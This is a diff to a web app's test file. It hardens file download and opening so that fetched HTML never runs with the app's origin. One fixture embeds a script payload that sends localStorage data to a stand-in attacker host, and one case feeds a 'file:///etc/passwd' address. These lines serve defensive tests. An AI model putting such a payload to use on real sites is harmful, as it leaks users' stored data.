@@ -6,33 +6,54 @@ import { downloadFile, openDocument } from './files'
 afterEach(() => vi.restoreAllMocks())
 
 describe('file download and opening on the web', () => {
-  it('downloads an http(s) file into a blob named after its address', async () => {
-    standInServer.use(http.get('https://files.example/docs/%E5%90%88%E5%90%8C.pdf', () => HttpResponse.text('pdf')))
-    const file = await downloadFile('https://files.example/docs/%E5%90%88%E5%90%8C.pdf')
+  it('downloads a file of the app\'s origin into a blob named after its address', async () => {
+    standInServer.use(http.get(`${location.origin}/docs/%E5%90%88%E5%90%8C.pdf`, () => HttpResponse.text('pdf')))
+    const file = await downloadFile(`${location.origin}/docs/%E5%90%88%E5%90%8C.pdf`)
     expect(file.kind === 'blob' && [file.name, await file.blob.text()]).toEqual(['合同.pdf', 'pdf'])
   })
 
   it.each([
     ['a non-http address', 'file:///etc/passwd', undefined],
-    ['an HTTP failure', 'https://files.example/missing.pdf', 404],
+    ['an HTTP failure', `${location.origin}/missing.pdf`, 404],
   ])('rejects %s', async (_case, url, status) => {
     if (status) standInServer.use(http.get(url, () => new HttpResponse(null, { status })))
     await expect(downloadFile(url)).rejects.toThrow()
   })
 
   it('gives up after the time-out', async () => {
-    standInServer.use(http.get('https://files.example/slow.pdf', async () => {
+    standInServer.use(http.get(`${location.origin}/slow.pdf`, async () => {
       await delay(200)
       return HttpResponse.text('late')
     }))
-    await expect(downloadFile('https://files.example/slow.pdf', 20)).rejects.toThrow()
+    await expect(downloadFile(`${location.origin}/slow.pdf`, 20)).rejects.toThrow()
   })
 
-  it('opens the document in a new tab, or saves it when the tab is refused', async () => {
+})
+
+describe('a document never runs as the app', () => {
+  it('opens a file of another host at its own address, in a tab cut off from the app', async () => {
+    const fetched = vi.spyOn(globalThis, 'fetch')
     const open = vi.spyOn(window, 'open').mockReturnValue(null)
-    const click = vi.spyOn(HTMLAnchorElement.prototype, 'click').mockImplementation(() => undefined)
-    await openDocument({ kind: 'blob', blob: new Blob(['x']), name: 'a.pdf' })
-    expect(open).toHaveBeenCalledWith(expect.stringMatching(/^blob:/), '_blank')
-    expect(click).toHaveBeenCalledOnce()
+    const file = await downloadFile('https://files.example/upload/page.html')
+    await openDocument(file)
+    expect(fetched).not.toHaveBeenCalled()
+    expect(open).toHaveBeenCalledWith('https://files.example/upload/page.html', '_blank', 'noopener,noreferrer')
+  })
+
+  it('saves a file of the app\'s own origin, typed so it is never shown as a page', async () => {
+    const page = '<script>fetch("https://evil.example/?" + localStorage.length)</script>'
+    standInServer.use(http.get(`${location.origin}/account/file/7/page.html`, () => HttpResponse.html(page)))
+    const open = vi.spyOn(window, 'open').mockReturnValue(null)
+    const saved: Blob[] = []
+    vi.spyOn(URL, 'createObjectURL').mockImplementation((blob) => (saved.push(blob as Blob), 'blob:saved'))
+    const anchors: HTMLAnchorElement[] = []
+    vi.spyOn(HTMLAnchorElement.prototype, 'click').mockImplementation(function (this: HTMLAnchorElement) {
+      anchors.push(this)
+    })
+    await openDocument(await downloadFile(`${location.origin}/account/file/7/page.html`))
+    expect(open).not.toHaveBeenCalled()
+    expect(anchors.map((anchor) => [anchor.download, anchor.href])).toEqual([['page.html', 'blob:saved']])
+    expect(saved.map((blob) => blob.type)).toEqual(['application/octet-stream'])
+    expect(await saved[0]?.text()).toBe(page)
   })
 })
